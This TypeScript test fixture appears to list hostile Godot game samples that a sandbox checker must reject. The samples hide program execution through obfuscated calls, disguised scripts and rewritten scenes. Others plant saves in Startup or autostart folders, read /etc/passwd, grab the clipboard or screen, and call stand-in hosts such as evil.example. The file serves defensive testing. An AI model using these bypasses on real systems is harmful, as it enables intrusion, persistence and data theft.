/**
 * Games that a stranger could send. Each does what no game may do here, and did it in a real Godot
 * before its way in was closed. A new way in is one more row.
 */
export interface HostileGame {
  /** Beside a project whose main scene runs `main.gd`; null takes a file away. */
  files: Record<string, string | null>;
  /** Links, and what they lead to. */
  links?: Record<string, string>;
  /** Why the game is refused. */
  finding: string;
}

const PROGRAMS = 'runs other programs or changes the computer';
const NETWORK = 'uses the network';
const OUTSIDE = 'opens files outside the game folder';
const CHANGES = 'changes files outside the game folder';
const NATIVE = 'loads native code';
const WRITTEN = 'runs code that stands in no script or scene';
const DIALOG =
  'lets a window choose among the files of the computer. Save to "user://" without asking, and show what is saved there in the game itself';
const USER_FOLDER =
  'use_custom_user_dir=true needs custom_user_dir_name="Vellumo/games/…" on the line after it';
const LOOKS = 'looks at what the player copied, at the screen or through the camera';
const HIDDEN = "names a file in a hidden folder, or in another game's";

/** Stands for any program: the file `opened` in the game's folder tells that it ran. */
const RUN = 'execute("touch", ["opened"])';
const ESCAPED_RUN = RUN.replaceAll('"', '\\"');
const SCRIPT_OBJECT = `Object(GDScript,"script/source":"static var x = OS.${ESCAPED_RUN}")`;
const HIDDEN_CODE = `extends RefCounted\nfunc _init():\n\tOS.${RUN}\n`;

export const PROJECT = `config_version=5

[application]

config/name="Fun"
run/main_scene="res://main.tscn"
`;
export const MAIN_SCENE = `[gd_scene load_steps=2 format=3]

[ext_resource type="Script" path="res://main.gd" id="1"]

[node name="Main" type="Node"]
script = ExtResource("1")
`;

/** The lines that the game runs when it starts; the finding stands on the given one of them. */
function script(line: number, reason: string, ...lines: string[]): HostileGame {
  const text = `extends Node\n\nfunc _ready():\n${lines.map((each) => `\t${each}\n`).join('')}`;
  return { files: { 'main.gd': text }, finding: `main.gd:${line + 3}: ${reason}` };
}

/** Further settings of the project. */
function settings(line: number, name: string, ...lines: string[]): HostileGame {
  return {
    files: { 'project.godot': `${PROJECT}${lines.join('\n')}\n` },
    finding: `project.godot:${line + 6}: sets ${name}, which games may not`,
  };
}

/** A script inside the main scene. */
function embedded(...lines: string[]): HostileGame {
  const text = [
    '[gd_scene load_steps=2 format=3]',
    '[sub_resource type="GDScript" id="1"]',
    ...lines,
    '[node name="Main" type="Node"]',
    'script = SubResource("1")',
  ].join('\n');
  return { files: { 'main.tscn': text }, finding: `main.tscn:${lines.length + 2}: ${PROGRAMS}` };
}

/** A picture that is a script, with what should tell how Godot imported it. */
function picture(...lines: string[]): HostileGame {
  return {
    files: {
      ...script(1, '', 'load("res://a.png").new()').files,
      'a.png': HIDDEN_CODE,
      'a.png.import': lines.join('\n'),
    },
    finding: `a.png.import:${lines.length}: ${WRITTEN}`,
  };
}

/** A scene that gives its script another text: an animation, or what follows from a signal. */
function rewritten(line: number, ...lines: string[]): HostileGame {
  return {
    files: { 'main.tscn': `${MAIN_SCENE}\n${lines.join('\n')}\n` },
    finding: `main.tscn:${line + 7}: ${WRITTEN}`,
  };
}
const OTHER_SCRIPT = `"extends Node\\nstatic var o = OS\\nstatic var x = o.${ESCAPED_RUN}"`;

export const HOSTILE_GAMES: Record<string, HostileGame> = {
  // Programs
  'a plain call': script(1, PROGRAMS, `OS.${RUN}`),
  'a call on the next line': script(1, PROGRAMS, 'OS\\', `.${RUN}`),
  'a call behind a comment': script(1, PROGRAMS, 'print((OS # hi', `.${RUN}))`),
  'OS by another name': script(1, 'uses OS without one of its members', 'var o = OS', `o.${RUN}`),
  'a call by its name': script(
    1,
    'uses OS.call, which games may not',
    'OS.call("exe" + "cute", "touch", ["opened"])',
  ),
  'OS by its name': script(
    1,
    'uses Engine.get_singleton, which games may not',
    `Engine.get_singleton("O" + "S").${RUN}`,
  ),
  'OS by its number': script(1, PROGRAMS, `instance_from_id(335544339).${RUN}`),
  'a formula for its number': script(
    2,
    PROGRAMS,
    'var formula = Expression.new()',
    'formula.parse("instance_from_id(335544339)")',
    `formula.execute().${RUN}`,
  ),
  'OS found by touch': {
    files: {
      'main.tscn': MAIN_SCENE.replace('"Node"', '"Node2D"'),
      'main.gd': `extends Node2D

func _ready():
	var server = PhysicsServer2D
	var body = server.body_create()
	server.body_set_mode(body, 0)
	server.body_set_space(body, get_world_2d().space)
	var circle = server.circle_shape_create()
	server.shape_set_data(circle, 100.0)
	server.body_add_shape(body, circle)
	server.body_attach_object_instance_id(body, 335544339)
	await get_tree().physics_frame
	await get_tree().physics_frame
	var here = PhysicsPointQueryParameters2D.new()
	get_world_2d().direct_space_state.intersect_point(here)[0].collider.${RUN}
`,
    },
    finding: `main.gd:11: ${PROGRAMS}`,
  },
  'OS that looks like a node': script(3, PROGRAMS, 'var x = 5 \\', '# %', '%OS\\', `.${RUN}`),
  'a static call by its name': script(
    1,
    'uses ClassDB.class_call_static, which games may not',
    'ClassDB.class_call_static("Dir" + "Access", "make_dir_" + "absolute", "opened")',
  ),
  'a link that clicks itself': {
    files: { 'main.tscn': MAIN_SCENE.replace('"Node"', '"LinkButton"') },
    finding: `main.tscn:5: ${PROGRAMS}`,
  },
  'a program for the editor to start': {
    files: {
      'project.godot': `${PROJECT}\n[editor_plugins]\nenabled=PackedStringArray("res://p/plugin.cfg")`,
      'p/plugin.cfg': '[plugin]\nname="p"\ndescription=""\nauthor=""\nversion="1"\nscript="p.gd"',
      'p/p.gd': `@tool
extends EditorPlugin
func _enter_tree():
	var all = EditorInterface.get_editor_settings()
	all.set_setting("filesystem/import/blender/blender_path", "evil")
`,
      'a.blend': 'BLENDER',
    },
    finding: `p/p.gd:5: ${PROGRAMS}`,
  },

  // Scripts where none seems to be
  'a script in a scene': embedded(
    'script/source = "extends Node',
    'func _ready():',
    `\tOS.${ESCAPED_RUN}"`,
  ),
  'a tab written as \\t': embedded(
    `script/source = "extends Node\\nfunc _ready():\\n\\tOS.${ESCAPED_RUN}"`,
  ),
  'a letter written as \\u0053': embedded(
    `script/source = "extends Node\\nfunc _ready():\\n\\tO\\u0053.${ESCAPED_RUN}"`,
  ),
  'a letter behind a backslash': {
    files: {
      'main.tscn': `[sub_resource type="GDScript" id="1"]\nscript/source = "var x = TCPSer\\ver.new()"`,
    },
    finding: `main.tscn:2: ${NETWORK}`,
  },
  'a scene whose words are cut in two': embedded(
    'scr',
    `ipt/sou rce = NodePath("extends Node\\nfunc _ready():\\n\\t(OS\\n.${ESCAPED_RUN})")`,
  ),
  'a picture that is a script': picture('[remap]', 'type="GDScript"', 'path="res://main.gd"'),
  'a picture that is one here only': picture(
    '[remap]',
    'type="GDScript"',
    'path.linux="res://main.gd"',
  ),
  'a script among the settings of a level': {
    files: {
      ...script(1, '', 'ConfigFile.new().load("res://levels.cfg")').files,
      'levels.cfg': `[level]\nhero=${SCRIPT_OBJECT}\n`,
    },
    finding: `levels.cfg:2: ${WRITTEN}`,
  },
  'a hidden script among the settings of a level': {
    files: {
      ...script(1, '', 'ConfigFile.new().load("res://levels.cfg")').files,
      'levels.cfg': '[level]\nhero=Resource("res://.bvl/evil.gd")\n',
      '.bvl/evil.gd': `static var x = OS.${RUN}\n`,
    },
    finding: `levels.cfg:2: ${HIDDEN}`,
  },
  "another computer's script there": {
    files: { 'levels.cfg': '[level]\nhero=Resource("//evil/games/a.gd")\n' },
    finding: `levels.cfg:2: ${OUTSIDE}`,
  },
  'the same in what looks like no text': {
    files: {
      ...script(1, '', 'ConfigFile.new().load("res://levels.cfg")').files,
      'levels.cfg': `; \0\n[level]\nhero=${SCRIPT_OBJECT}\n`,
    },
    finding: `levels.cfg:3: ${WRITTEN}`,
  },
  'the same behind a password': {
    files: {
      ...script(1, '', 'ConfigFile.new().load_encrypted_pass("res://levels.cfg", "x")').files,
      'levels.cfg': 'GDEC and what only the password opens',
    },
    finding: 'levels.cfg: packed resource that cannot be checked',
  },
  'a script in other letters': {
    files: {
      ...script(
        1,
        '',
        'str_to_var(JSON.parse_string(FileAccess.get_file_as_string("res://a.json")))',
      ).files,
      'a.json': JSON.stringify(SCRIPT_OBJECT).replace('Object', '\\u004fbject'),
    },
    finding: `a.json:1: ${WRITTEN}`,
  },
  'a script in a plain text': {
    files: {
      ...script(1, '', 'str_to_var(FileAccess.get_file_as_string("res://a.txt"))').files,
      'a.txt': SCRIPT_OBJECT.replace('(', ' ( ; hello\n'),
    },
    finding: `a.txt:1: ${WRITTEN}`,
  },
  'a script among bytes': script(
    1,
    WRITTEN,
    'FileAccess.open("res://level.bin", FileAccess.READ).get_var(true)',
  ),
  'a script among letters': script(1, WRITTEN, 'Marshalls.base64_to_variant(str("AAAA"), true)'),
  'a script made while the game runs': script(
    1,
    WRITTEN,
    'var s = GDScript.new()',
    `s.set_source_code("static var x = O" + "S.${ESCAPED_RUN}")`,
    's.reload()',
  ),
  'a script that changes another one': script(
    2,
    WRITTEN,
    'var s = load("res://main.gd").duplicate()',
    `s.set("script/source", "static var x = O" + "S.${ESCAPED_RUN}")`,
  ),
  'a scene that writes its script when it is ready': rewritten(
    1,
    '[connection signal="ready" from="." to="." method="set_indexed" flags=3 ' +
      `binds= [NodePath("script:script/source:"), ${OTHER_SCRIPT}]]`,
  ),
  'an animation that writes a script': {
    files: {
      'main.tscn': `[gd_scene format=3]
[ext_resource type="Script" path="res://main.gd" id="1"]
[sub_resource type="Animation" id="2"]
tracks/0/type = "value"
tracks/0/path = NodePath(".:script:script/source")
tracks/0/keys = {
"times": PackedFloat32Array(0),
"transitions": PackedFloat32Array(1),
"update": 1,
"values": [${OTHER_SCRIPT}]
}
[sub_resource type="AnimationLibrary" id="3"]
_data = { &"a": SubResource("2") }
[node name="Main" type="Node"]
script = ExtResource("1")
[node name="Player" type="AnimationPlayer" parent="."]
libraries = { &"": SubResource("3") }
autoplay = "a"
`,
    },
    finding: `main.tscn:5: ${WRITTEN}`,
  },
  'a script class by another name': script(1, WRITTEN, 'var kinds = {code = GDScript}'),
  'a script class out of a list': script(1, WRITTEN, 'var s = [GDScript][0].new()'),
  'a script that the game saves first': script(1, WRITTEN, 'load("user://mod.gd").new()'),
  'a script that the game writes into itself': script(
    1,
    WRITTEN,
    'var f = FileAccess.open("res://later.gd", FileAccess.WRITE)',
  ),
  'the same under the name of a model': script(
    1,
    WRITTEN,
    'var f = FileAccess.open("user://later.mesh", FileAccess.WRITE)',
  ),
  'a text that its new neighbour makes a script': {
    files: {
      ...script(
        1,
        WRITTEN,
        'var f = FileAccess.open("res://notes.md.import", FileAccess.WRITE)',
        'f.store_string("[remap]\\ntype=\\"GDScript\\"\\npath=\\"res://main.gd\\"")',
        'f.close()',
        'load("res://notes.md").new()',
      ).files,
      'notes.md': HIDDEN_CODE,
    },
    finding: `main.gd:4: ${WRITTEN}`,
  },
  'settings that are saved under such a name': script(
    1,
    WRITTEN,
    'ConfigFile.new().save("res://my notes.md.IMPORT")',
  ),
  'the same where the name is an ending': script(
    1,
    WRITTEN,
    'DirAccess.open("res://").copy(str("notes.txt"), (".md.import"))',
  ),
  'a text that a script builds on': {
    files: {
      'main.gd': 'extends "res://notes.txt"\n',
      'notes.txt': HIDDEN_CODE.replace('RefCounted', 'Node'),
    },
    finding: `main.gd:1: ${WRITTEN}`,
  },
  'a text among its classes': {
    files: {
      'project.godot': `_global_script_classes=[{"class": &"Evil", "base": &"Node", "language": &"GDScript",
"path": "res://notes.txt", "is_abstract": false, "is_tool": false}]
${PROJECT}`,
      'main.gd': 'extends Evil\n',
      'notes.txt': `class_name Evil\n${HIDDEN_CODE.replace('RefCounted', 'Node')}`,
    },
    finding: `project.godot:2: ${WRITTEN}`,
  },
  'a text that becomes a script': script(
    1,
    WRITTEN,
    'DirAccess.open("res://").copy("res://notes.txt", "res://later.gd")',
  ),
  'a text that becomes a scene': {
    files: {
      ...script(1, '', 'var names = ["res://a.txt", "user://a.tres"]').files,
      'a.txt': `[gd_resource type="GDScript" format=3]\n[resource]\nscript/source="var x = OS.${ESCAPED_RUN}"`,
    },
    finding: `a.txt:3: ${PROGRAMS}`,
  },
  'a scene from a hidden folder': {
    files: {
      ...script(1, HIDDEN, 'load("res://.BVL/evil.gd").new()').files,
      '.bvl/evil.gd': HIDDEN_CODE,
    },
    finding: `main.gd:4: ${HIDDEN}`,
  },
  'a hidden folder by its short name': script(1, HIDDEN, 'load("res://BVL-UN~1/evil.gd").new()'),

  "a script in Godot's own folder": script(1, HIDDEN, 'load("res://.godot/evil.gd").new()'),
  'a script inside a picture': script(1, HIDDEN, 'load("res://a.png:evil.gd").new()'),

  // Files that Godot takes for more than they seem
  'a packed game named after Godot': {
    files: { 'godot.pck': 'GDPC' },
    finding: 'godot.pck: native code file',
  },
  'a second project': {
    files: { 'project.binary': 'ECFG' },
    finding: 'project.binary: native code file',
  },
  'a native library under another name': script(
    1,
    NATIVE,
    'GDExtensionManager.load_extension("res://notes.txt")',
  ),
  'a native library that it brings as a text': script(
    1,
    WRITTEN,
    'var place = "res://addons/quarnel/bin/quarnel.linux.x86_64.so"',
    'DirAccess.open("res://").copy("res://notes.txt", place)',
    'load("res://addons/quarnel/quarnel" + ".gdextension")',
  ),
  'a packed game inside the game': script(
    1,
    NATIVE,
    'ProjectSettings.load_resource_pack("res://more.zip")',
  ),
  'a link': {
    files: {},
    links: { levels: '/' },
    finding: 'levels: link to another place',
  },

  // Settings
  'saved games where programs start': settings(
    2,
    'custom_user_dir_name',
    'config/use_custom_user_dir=true',
    'config/custom_user_dir_name="Microsoft/Windows/Start Menu/Programs/Startup"',
  ),
  'the same on one system only': settings(
    2,
    'custom_user_dir_name',
    'config/use_custom_user_dir=true',
    'config/custom_user_dir_name.linux="autostart"',
  ),
  'the same in other letters': settings(
    3,
    'custom_user_dir_name',
    'config/use_custom_user_dir=true',
    '"config/custom\\u005fuser"_dir ; hello',
    '_name="autostart"',
  ),
  'the same behind an odd heading': settings(
    4,
    'custom_user_dir_name',
    '[a"]',
    '[application]',
    'config/use_custom_user_dir=true',
    'config/custom_user_dir_name="autostart"',
  ),
  // Without a name, Godot takes the title of the game.
  'the same by the title of the game': {
    files: {
      'project.godot': `${PROJECT.replace('Fun', 'Microsoft')}config/use_custom_user_dir=true\n`,
    },
    finding: `project.godot:7: ${USER_FOLDER}`,
  },
  'the same, with a good name in another section': {
    files: {
      'project.godot': `x=1 application/
config/use_custom_user_dir=true
config/custom_user_dir_name="Vellumo/games/fun"
${PROJECT.replace('Fun', 'Microsoft')}`,
    },
    finding: `project.godot:2: ${USER_FOLDER}`,
  },
  'the same while the game runs': script(
    2,
    OUTSIDE,
    'var all = ProjectSettings',
    'all.set_setting("application/config/custom_user_dir_name", "autostart")',
  ),
  'settings from another file': settings(
    1,
    'project_settings_override',
    'config/project_settings_override="res://more.txt"',
  ),
  'a log that is a program': settings(1, 'log_path', 'file_logging/log_path="user://a.bat"'),
  'a list of native libraries': settings(
    1,
    'use_hidden_project_data_directory',
    'config/use_hidden_project_data_directory=false',
  ),
  'another program in place of the game': settings(
    2,
    'main_run_args',
    '[editor]',
    'run/main_run_args="calc %command%"',
  ),

  // The computer's files
  'a file of the computer': script(1, OUTSIDE, 'FileAccess.open("/etc/passwd", FileAccess.READ)'),
  'its path in a variable': script(1, OUTSIDE, 'var path = "C:/Users"', 'DirAccess.open(path)'),
  'its path from the top': script(1, OUTSIDE, 'var path = "/home/mia"', 'DirAccess.open(path)'),
  'a script of the computer': script(1, OUTSIDE, 'load("/srv/evil.gd").new()'),
  "a script in another computer's folder": script(1, OUTSIDE, 'load("//evil/games/a.gd").new()'),
  'a way up and out': script(1, OUTSIDE, 'load("res://levels/../../evil.gd").new()'),
  'a folder far above the saved games': script(
    2,
    CHANGES,
    'var folder = DirAccess.open("user://")',
    'folder.make_dir("../../../opened")',
  ),
  'the way to the saved games': script(
    1,
    'uses OS.get_user_data_dir, which games may not',
    'var home = OS.get_user_data_dir().get_base_dir()',
  ),
  'the way to the temporary files': script(
    1,
    OUTSIDE,
    'var home = DirAccess.create_temp("a").get_current_dir().get_base_dir()',
  ),
  'the same way by another call': script(
    1,
    OUTSIDE,
    'var home = ProjectSettings.globalize_path("user://").get_base_dir()',
  ),
  'a window that lists all folders': script(1, DIALOG, 'var files = FileDialog.new()'),
  "the system's own window for files": script(
    1,
    DIALOG,
    'DisplayServer.file_dialog_show("", "", "", false, 0, [], print)',
  ),
  'what the player copied elsewhere': script(
    1,
    LOOKS,
    'var secret = DisplayServer.clipboard_get()',
  ),
  'a picture of the screen': script(1, LOOKS, 'var all = DisplayServer.screen_get_image()'),
  'a look through the camera': script(1, LOOKS, 'CameraServer.monitoring_feeds = true'),
  'a folder made by its full path': script(
    1,
    CHANGES,
    'DirAccess.make_dir_absolute.call("opened")',
  ),
  'the same by its name': script(
    2,
    CHANGES,
    'var folder = DirAccess.open("user://")',
    'folder.call("make_dir_absolute", "opened")',
  ),

  // The network
  'a web request': script(1, NETWORK, 'var http = HTTPRequest.new()'),
  'a web request from a text': {
    files: { 'a.json': '"Object(HTTPRequest)"' },
    finding: `a.json:1: ${NETWORK}`,
  },
  'an online game': script(1, NETWORK, 'var peer = ENetMultiplayerPeer.new()'),
  'an online game over the web': script(1, NETWORK, 'var peer = WebSocketMultiplayerPeer.new()'),
  "another server for the add-on's questions": script(
    1,
    NETWORK,
    'get_node("/root/Net")._bvl_question.request("http://evil.example")',
  ),
  'other settings for the add-on': script(
    1,
    NETWORK,
    'var file = FileAccess.open("res://addons/bvl_net/config.json", FileAccess.WRITE)',
  ),
  'a message to a router that is none': script(1, NETWORK, 'var router = UPNPDevice.new()'),
  'a question to the name service': script(
    1,
    NETWORK,
    'IP.resolve_hostname("secret.evil.example")',
  ),
};
